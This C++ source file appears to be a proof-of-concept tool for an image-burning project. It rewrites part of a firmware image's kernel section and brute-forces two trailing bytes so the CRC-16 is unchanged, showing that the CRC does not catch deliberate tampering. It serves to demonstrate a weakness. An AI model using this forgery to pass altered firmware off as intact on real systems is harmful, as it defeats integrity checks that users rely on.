// SPDX-License-Identifier: Apache-2.0
// What another user can do to an image the burner has taken in: rewrite part
// of its kernel section and choose two bytes at the section's end so that the
// CRC-16 register after the section, and so the image's CRC, is unchanged.
//   forge IMAGE FROM LENGTH   (FROM and LENGTH within the kernel section)
#include <cstdio>
#include <cstdlib>

#include "image/crc16.h"
#include "image/format.h"
#include "temp_dir.h"

int main(int argc, char **argv) {
  if (argc != 4) {
    fprintf(stderr, "usage: forge IMAGE FROM LENGTH\n");
    return 2;
  }
  std::vector<uint8_t> img = read_file(argv[1]);
  image_info info;
  char why[160];
  if (inspect_image(img.data(), img.size(), &info, why, sizeof why) != IMAGE_OK) return 1;
  const image_section &k = info.kernel;
  size_t from = strtoul(argv[2], nullptr, 0), length = strtoul(argv[3], nullptr, 0);
  if (k.length < 2 || from + length > k.length - 2) return 1;
  uint16_t want = crc16_modbus(img.data() + 4, k.offset + k.length - 4);
  for (size_t i = 0; i < length; i++) img[k.offset + from + i] = uint8_t('F' + i % 7);
  uint8_t *fix = img.data() + k.offset + k.length - 2;
  uint16_t before = crc16_modbus(img.data() + 4, k.offset + k.length - 2 - 4);
  for (unsigned v = 0; v < 0x10000; v++) {
    fix[0] = uint8_t(v), fix[1] = uint8_t(v >> 8);
    if (crc16_modbus(fix, 2, before) != want) continue;
    FILE *f = fopen(argv[1], "r+b");
    if (!f || fwrite(img.data(), 1, img.size(), f) != img.size() || fclose(f) != 0) return 1;
    return 0;
  }
  return 1;
}
